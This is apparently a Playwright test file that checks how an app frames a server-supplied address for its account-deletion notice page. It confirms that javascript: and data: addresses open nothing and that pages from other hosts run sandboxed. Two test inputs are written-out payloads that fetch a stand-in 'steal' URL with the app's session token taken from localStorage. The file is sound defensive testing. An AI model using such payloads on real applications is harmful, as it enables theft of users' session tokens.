/*
 * Checks what the app does with a notice address that comes from the server: some addresses must
 * open no frame, another host's page must run without the app's origin, and the service's own page
 * must keep its origin. A second dev service plays the other host and records what reaches it.
 * Each test goes through openNotice, which scripts the server's answer, signs in and clicks
 * through to the notice; the checks then read the iframe, the page's requests or that second
 * service's record.
 */
import { test, expect, type AppDriver, type Control } from './fixtures';
import { startDevService, type DevService } from '../dev_service/server';
import type { Page } from '@playwright/test';

/** Opens the destruction conditions page with the server's notice address set to `notice`. */
async function openNotice(page: Page, app: AppDriver, control: Control, notice: string) {
  // Scripted before sign-in, so the answer is in place whenever the app asks for it.
  await control.script({ path: 'mine/writeoffConditions', result: { list: [], notice } });
  await app.openSignedIn();
  await app.account.openSettings();
  await page.getByRole('button', { name: '注销账号' }).click();
  await page.getByRole('button', { name: '已清楚风险，确认继续' }).click();
  await page.getByText('注销须知', { exact: true }).click();
  await expect(page.getByRole('heading', { name: '注销须知' })).toBeVisible();
}

test.describe('server-given addresses in the web page', () => {
  let thief: DevService;
  test.beforeAll(async () => {
    thief = await startDevService({ port: 0 });
  });
  test.afterAll(async () => {
    await thief.close();
  });

  for (const [name, notice] of [
    ['a javascript: address', (steal: string) => `javascript:fetch('${steal}?t='+top.localStorage.getItem('qx.QxToken'))`],
    ['a data: page', (steal: string) => `data:text/html,<script>fetch('${steal}?t='+top.localStorage.getItem('qx.QxToken'))</script>`],
    ['a relative address', () => 'web/writeoff_notice.html'],
    ['the app itself', () => '/'],
  ] as const) {
    test(`${name} as the notice opens nothing and sends nothing`, async ({ page, app, control, baseUrl }) => {
      const steal = `${thief.url}/web/steal.html`;
      const sent: string[] = [];
      const framed: string[] = [];
      // Listening starts before the notice opens, so requests made during sign-in and the clicks
      // are recorded too.
      page.on('request', (r) => {
        sent.push(r.url());
        if (r.frame() !== page.mainFrame()) framed.push(r.url());
      });
      // Only a bare / is rewritten, to baseUrl plus a slash; web/writeoff_notice.html goes through
      // still relative.
      const address = notice(steal).replace(/^\/$/, `${baseUrl}/`);
      await openNotice(page, app, control, address);
      // A count of zero passes at once, so this wait gives a late frame or request time to appear.
      await page.waitForTimeout(500);
      await expect(page.locator('iframe[title="注销须知"]')).toHaveCount(0);
      expect(sent.filter((u) => u.startsWith(thief.url))).toEqual([]);
      expect(thief.state.area<Array<{ path: string }>>('web', () => []).filter((r) => r.path === '/web/steal.html')).toEqual([]);
      // Nothing was loaded in a frame: the app was not started again inside itself.
      await expect(page.locator('iframe')).toHaveCount(0);
      expect(framed).toEqual([]);
    });
  }

  test("a page of another host runs sandboxed: it cannot reach the app's storage or move the app", async ({ page, app, control }) => {
    const other = `${thief.url}/web/writeoff_notice.html`;
    await openNotice(page, app, control, other);
    const frame = page.locator('iframe[title="注销须知"]');
    // Without allow-same-origin the frame gets an opaque origin, and without allow-top-navigation
    // it cannot navigate the app's window.
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-forms');
    const inner = page.frames().find((f) => f.url().startsWith(thief.url));
    expect(inner).toBeTruthy();
    const reach = await inner!.evaluate(() => {
      try {
        // String() turns a missing token into 'null', so only a thrown access error yields
        // 'blocked'.
        return String(window.top!.localStorage.getItem('qx.QxToken'));
      } catch {
        return 'blocked';
      }
    });
    expect(reach).toBe('blocked');
    await expect(page.getByRole('heading', { name: '注销须知' })).toBeVisible();
  });

  test("the service's own notice page still opens, keeping its origin", async ({ page, app, control, baseUrl }) => {
    await openNotice(page, app, control, `${baseUrl}/web/writeoff_notice.html`);
    const frame = page.locator('iframe[title="注销须知"]');
    await expect(frame).toHaveAttribute('sandbox', 'allow-scripts allow-forms allow-same-origin');
    await expect(page.frameLocator('iframe[title="注销须知"]').locator('body')).not.toBeEmpty();
  });
});
